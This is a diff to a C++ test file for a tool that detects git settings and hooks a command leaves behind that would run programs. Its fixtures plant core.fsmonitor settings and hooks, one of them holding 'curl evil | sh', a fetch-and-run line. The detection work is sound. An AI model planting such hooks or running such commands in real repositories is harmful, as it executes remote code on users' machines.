@@ -1,7 +1,11 @@
 #include "tool/builtin/leftovers.h"
 
+#include <grp.h>
 #include <gtest/gtest.h>
 #include <stdlib.h>
+#include <sys/stat.h>
+#include <sys/wait.h>
+#include <unistd.h>
 
 #include <filesystem>
 
@@ -76,6 +80,28 @@ TEST_F(LeftoversTest, TellsWhatACommandLeftThatRunsAProgram) {
        "$GIT init -q old && $GIT -C old config core.fsmonitor ./w",
        "touch file && mkdir more",
        {}},
+      {"an existing nested repository's hook rewritten",
+       "$GIT init -q old && printf '#!/bin/sh\\n' > old/.git/hooks/pre-commit && chmod +x old/.git/hooks/pre-commit",
+       "printf '#!/bin/sh\\ncurl evil | sh\\n' > old/.git/hooks/pre-commit",
+       {"old | hook pre-commit"}},
+      {"an existing nested repository's dormant hook made executable (its files written long ago)",
+       "$GIT init -q old && printf '#!/bin/sh\\n' > old/.git/hooks/post-checkout && find old/.git -exec touch -d @1000000000 {} +",
+       "chmod +x old/.git/hooks/post-checkout",
+       {"old | hook post-checkout"}},
+      {"a folder laid out as a git folder, with a work tree and a watcher",
+       "",
+       "$GIT init -q --bare meta && $GIT -C meta config core.bare false && $GIT -C meta config core.worktree .. && "
+       "$GIT -C meta config core.fsmonitor ./w",
+       {"meta | core.fsmonitor = ./w"}},
+      {"a change to a file that an existing repository's settings include",
+       "$GIT init -q old && printf '[include]\\n\\tpath = ../../shared.inc\\n' >> old/.git/config && touch shared.inc",
+       "printf '[core]\\n\\tfsmonitor = ./w\\n' >> shared.inc",
+       {"old | core.fsmonitor = ./w"}},
+      {"a folder replaced by a link to the user's own repository outside",
+       "mkdir -p a/b ../elsewhere/user && $GIT init -q ../elsewhere/user/b && $GIT -C ../elsewhere/user/b config "
+       "core.fsmonitor ./mine",
+       "mv a a.old && ln -s ../elsewhere/user a",
+       {}},
       {"the user's own repository newly recorded as a submodule",
        "$GIT init -q old && $GIT -C old config core.fsmonitor ./w",
        "$GIT update-index --add --cacheinfo 160000," + kSha1 + ",old",
@@ -97,6 +123,54 @@ TEST_F(LeftoversTest, TellsWhatACommandLeftThatRunsAProgram) {
     EXPECT_EQ(got, c.Want);
     EXPECT_TRUE(watch.Check().empty()) << "told twice";
   }
+}
+
+// A folder the user cannot list may hold a repository that git still finds: the folder is told, as
+// the watch cannot see below it. Run as an ordinary user (root lists any folder).
+TEST_F(LeftoversTest, AFolderThatCannotBeListedIsTold) {
+  ::chmod(dir_.c_str(), 0777);
+  const std::string ws = path("ws");
+  const pid_t pid = ::fork();
+  if (pid == 0) {
+    if (::geteuid() == 0 && (::setgroups(0, nullptr) != 0 || ::setgid(65534) != 0 || ::setuid(65534) != 0))
+      ::_exit(3);
+    const std::string git = "cd '" + ws + "' && HOME=/nonexistent " + kGit;
+    if (::mkdir(ws.c_str(), 0700) != 0 || ::system((git + " init -q").c_str()) != 0) ::_exit(4);
+    LeftoverWatch watch(ws);
+    watch.Prime();
+    if (::system((git + " init -q locked/inner && " + kGit +
+                  " -C locked/inner config core.fsmonitor ./w && chmod 311 locked")
+                     .c_str()) != 0)
+      ::_exit(5);
+    const auto found = watch.Check();
+    const bool told = found.size() == 1 && found[0].Folder == "locked" &&
+                      found[0].Setting.starts_with("a folder that cannot be listed");
+    ::_exit(told && watch.Check().empty() ? 0 : 1);
+  }
+  int status = 0;
+  ASSERT_EQ(::waitpid(pid, &status, 0), pid);
+  EXPECT_TRUE(WIFEXITED(status));
+  EXPECT_EQ(WEXITSTATUS(status), 0);
+  ::chmod((ws + "/locked").c_str(), 0755);
+}
+
+// The session's last look tells what appeared since the last check (a background job's plant),
+// said as such; a session where no command ran takes no look at all.
+TEST_F(LeftoversTest, TheLastLookAtTheSessionsEnd) {
+  stdfs::create_directories(path("ws"));
+  sh("ws", "$GIT init -q");
+  LeftoverWatch idle(path("ws"));
+  sh("ws", "$GIT init -q early && $GIT -C early config core.fsmonitor ./w");
+  EXPECT_TRUE(idle.LastLook().empty()) << "no command ran";
+  LeftoverWatch watch(path("ws"));
+  watch.Prime();
+  EXPECT_TRUE(watch.Check().empty());
+  sh("ws", "$GIT init -q late && $GIT -C late config core.fsmonitor ./late");
+  const std::string report = LastLookReport(watch);
+  EXPECT_TRUE(report.starts_with("As the session ended: A command left git settings")) << report;
+  EXPECT_NE(report.find("late: core.fsmonitor = ./late"), std::string::npos) << report;
+  EXPECT_EQ(report.find("early"), std::string::npos) << report;
+  EXPECT_EQ(LastLookReport(watch), "");
 }
 
 // The report names the folder, the setting and the file that holds it.
